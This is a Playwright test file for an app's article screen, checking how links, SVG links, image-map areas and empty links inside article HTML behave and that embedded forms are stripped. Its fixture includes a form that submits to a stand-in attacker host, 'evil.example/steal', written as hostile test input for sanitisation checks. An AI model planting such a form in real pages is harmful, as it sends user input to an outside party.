import { expect, test, type Page } from './fixtures';
import { appIdle, openMenuEntry, seedSignedIn, settle, screens, tapStill } from './support';

// An article whose text carries a link with formatted text and a form, as server HTML may.
const ARTICLE = {
  id: 9190,
  orgId: 101,
  locationIds: [301],
  title: 'Recital notes',
  date: '2026-12-29 10:00:00',
  image: '',
  text:
    '<p>Read <a href="https://example.com/recital"><b>the <i>recital</i> notes</b></a> first.</p>' +
    '<p><a href="https://example.com/tickets" target="_blank"><img alt="tickets" src="assets/app-icons/organization-color-icon.svg"></a></p>' +
    '<p><svg width="160" height="24"><a href="https://example.com/drawn"><text x="4" y="16">drawn link</text></a></svg></p>' +
    '<p><img alt="site map" width="40" height="40" usemap="#sitemap" src="assets/app-icons/organization-color-icon.svg">' +
    '<map name="sitemap"><area shape="default" href="https://example.com/mapped" alt="mapped"></map></p>' +
    '<p>Seats: <a href="">see the seating plan</a></p>' +
    '<form action="https://evil.example/steal" method="get"><input name="q" value="x"><button>Send it</button></form>',
  videoType: 'photo',
  videoIdentifier: '',
  buttons: [],
};

const article = screens.article;
const opened = (page: Page) =>
  page.evaluate(() => (window as unknown as { opened: string[][] }).opened);

test.beforeEach(async ({ page, request }) => {
  await page.addInitScript(() => {
    const list: string[][] = [];
    (window as unknown as { opened: string[][] }).opened = list;
    window.open = ((url: string, target: string) => {
      list.push([String(url), String(target)]);
      return null;
    }) as typeof window.open;
  });
  await request.post('/__test/state', { data: { feeds: { news: [ARTICLE] } } });
  await seedSignedIn(page, request);
  await openMenuEntry(page, 'News & Announcements');
  // Each tap waits for its screen to stand still: one into a slide is tried again half a second later.
  await tapStill(page, screens.news(page).locator('ion-item.article').getByText('Recital notes'));
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
  await settle(page);
});

test('a tap on formatted text or a picture inside a link opens the link outside the app', async ({
  page,
}) => {
  const url = page.url();
  await article(page).getByText('recital', { exact: true }).click();
  await article(page).getByRole('img', { name: 'tickets' }).click();
  await expect
    .poll(() => opened(page))
    .toEqual([
      ['https://example.com/recital', '_blank'],
      ['https://example.com/tickets', '_blank'],
    ]);
  expect(page.url()).toBe(url);
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
});

const LINKS_OF_THEIR_OWN: [string, (page: Page) => Promise<void>, string][] = [
  [
    'a drawn link',
    (page) => article(page).getByText('drawn link', { exact: true }).click(),
    'https://example.com/drawn',
  ],
  [
    'an area of a picture map',
    async (page) => {
      // The tap lands on the map's area over the picture, which is no box of its own.
      await settle(page);
      const map = await article(page).getByRole('img', { name: 'site map' }).boundingBox();
      await page.mouse.click(map!.x + map!.width / 2, map!.y + map!.height / 2);
    },
    'https://example.com/mapped',
  ],
];

for (const [kind, tap, address] of LINKS_OF_THEIR_OWN) {
  test(`a tap on ${kind} opens its address outside the app`, async ({ page }) => {
    const url = page.url();
    await tap(page);
    await expect.poll(() => opened(page)).toEqual([[address, '_blank']]);
    expect(page.url()).toBe(url);
    await expect(article(page).locator('h1')).toHaveText('Recital notes');
  });
}

test("a form in the text is not kept, so its button cannot send the app's page away", async ({
  page,
}) => {
  const url = page.url();
  await expect(article(page).locator('.body form')).toHaveCount(0);
  await article(page).getByRole('button', { name: 'Send it' }).click();
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
  expect(page.url()).toBe(url);
  expect(await opened(page)).toEqual([]);
});

test('a tap on a link of an empty address leaves the app where it was', async ({ page }) => {
  // A reload would start the app again from its start screen, without this mark.
  await page.evaluate(() => ((window as unknown as { sameApp: boolean }).sameApp = true));
  await article(page).getByText('see the seating plan').click();
  await appIdle(page);
  expect(await page.evaluate(() => (window as unknown as { sameApp?: boolean }).sameApp)).toBe(
    true,
  );
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
  expect(await opened(page)).toEqual([]);
});
